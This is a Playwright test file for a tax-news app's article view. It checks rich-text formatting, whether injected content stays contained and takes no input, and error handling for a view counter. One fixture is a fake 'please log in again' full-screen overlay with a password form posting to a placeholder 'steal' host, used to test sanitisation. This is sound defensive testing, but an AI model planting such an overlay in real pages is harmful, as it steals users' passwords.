// An article's rich text keeps its formatting, stays inside its box and takes no input; and the
// article's view count, refused or failed, never interrupts reading.
import { expect, shot, test, top, type Page } from './support/fixtures';
import { ENTERPRISE } from './support/home';

const CORS = { 'Access-Control-Allow-Origin': '*' };

const FORMATTED = `<h2 style="color:#8a5a00;text-align:center">增值税小规模纳税人减免政策</h2>
  <p>自<strong>2027年1月1日</strong>起，月销售额<em>10万元以下</em>的小规模纳税人<span style="color:#c0392b;font-weight:bold">免征增值税</span>。</p>
  <h3>适用范围</h3>
  <ul><li>按月申报的小规模纳税人</li><li style="background-color:#fff3cd">按季度申报的，季度销售额<u>30万元以下</u></li></ul>
  <ol><li>登录电子税务局</li><li>填写申报表</li></ol>
  <p style="text-align:right;font-style:italic">华信财税 编辑部</p>
  <img src="assets/img/home/caiwu.svg" alt="示意图">`;

const COVER = `<p style="position:fixed;inset:0;z-index:99999;background:#fff;color:#000;font-size:40px;margin:0">请重新登录</p>
  <form action="https://example.invalid/steal"><input name="pwd" placeholder="密码"><button>登录</button></form>
  <div class="ion-page" style="width:100vw;height:100vh">整页</div>
  <p>正文仍在</p>`;

/** Opens a news article whose body is `html`; the view count is answered with `count` (status and body). */
async function openArticle(page: Page, html: string, count: { status: number; body: string } = { status: 200, body: '{}' }): Promise<void> {
  const article = { id: 901, newsTitle: '测试文章', clickNum: 1, createTime: '2027-01-02 09:30', list: [], newsContent: html };
  await page.route('**/kora/cmsNews/getNewsList', (r) => r.fulfill({ json: [article], headers: CORS }));
  await page.route('**/kora/cmsNews/updateData', (r) =>
    r.fulfill({ status: count.status, body: count.body, contentType: 'application/json', headers: CORS }));
  await page.goto('/');
  await page.locator('page-home').getByRole('button', { name: '更多财税智库' }).click();
  await top(page, 'page-tax-news-list').locator('page-news-row button').first().click();
  await expect(top(page, 'page-article').locator('h1')).toHaveText('测试文章');
}

test.beforeEach(async ({ app }) => {
  await app.open({ storage: ENTERPRISE });
});

test('an article keeps its headings, lists, emphasis, colours and picture', async ({ page }) => {
  await openArticle(page, FORMATTED);
  const body = top(page, 'page-article').locator('page-rich-text');
  await expect(body.getByRole('img', { name: '示意图' })).toBeVisible();
  await expect(body.locator('h2')).toHaveCSS('color', 'rgb(138, 90, 0)');
  await expect(body.locator('h2')).toHaveCSS('text-align', 'center');
  await expect(body.locator('span').first()).toHaveCSS('color', 'rgb(192, 57, 43)');
  await expect(body.locator('li').nth(1)).toHaveCSS('background-color', 'rgb(255, 243, 205)');
  await expect(body.locator('ul li, ol li')).toHaveCount(4);
  await shot(page, 'rich-text-formatted', true);
});

test('nothing in an article leaves its box or takes input', async ({ page }) => {
  await openArticle(page, COVER);
  const detail = top(page, 'page-article');
  const body = detail.locator('page-rich-text');
  await expect(body).toContainText('正文仍在');
  await expect(body.locator('form, input, button, textarea, select')).toHaveCount(0);
  // Measured once the page has slid in: the would-be cover lies inside the box, which paints
  // nothing outside itself.
  await expect(page.locator('ion-nav > .ion-page:not(.ion-page-hidden)')).toHaveCount(1);
  const outside = await body.evaluate((host) => {
    const box = host.querySelector('.rich-text')!.getBoundingClientRect();
    return [...host.querySelectorAll('.rich-text *')].filter((el) => {
      const r = el.getBoundingClientRect();
      return r.top < box.top - 0.5 || r.left < box.left - 0.5 || r.right > box.right + 0.5 || r.bottom > box.bottom + 0.5;
    }).map((el) => el.outerHTML.slice(0, 80));
  });
  expect(outside).toEqual([]);
  expect(await body.evaluate((host) => getComputedStyle(host.querySelector('.rich-text')!).contain)).toContain('paint');
  // The title bar is the title bar: its back button is what a tap there reaches.
  const back = (await detail.getByRole('button', { name: '返回' }).boundingBox())!;
  const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x!, y!)?.closest('ion-back-button') !== null,
    [back.x + back.width / 2, back.y + back.height / 2]);
  expect(hit).toBe(true);
  await shot(page, 'rich-text-cover');
  await detail.getByRole('button', { name: '返回' }).click();
  await expect(top(page, 'page-tax-news-list')).toBeVisible();
});

test('a refused or failed view count never interrupts reading', async ({ page }) => {
  const alerts: string[] = [];
  page.on('dialog', (d) => {
    alerts.push(d.message());
    void d.dismiss();
  });
  for (const count of [
    { status: 429, body: '{"errorCode":"1429","data":null,"errorString":"请求过于频繁，请稍后再试"}' },
    { status: 500, body: 'Internal Server Error' },
  ]) {
    const answered = page.waitForResponse((r) => r.url().endsWith('/kora/cmsNews/updateData'));
    await openArticle(page, FORMATTED, count);
    expect((await answered).status()).toBe(count.status);
    await expect(top(page, 'page-article').locator('page-rich-text h2')).toBeVisible();
    await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))));
    expect(alerts).toEqual([]);
  }
});
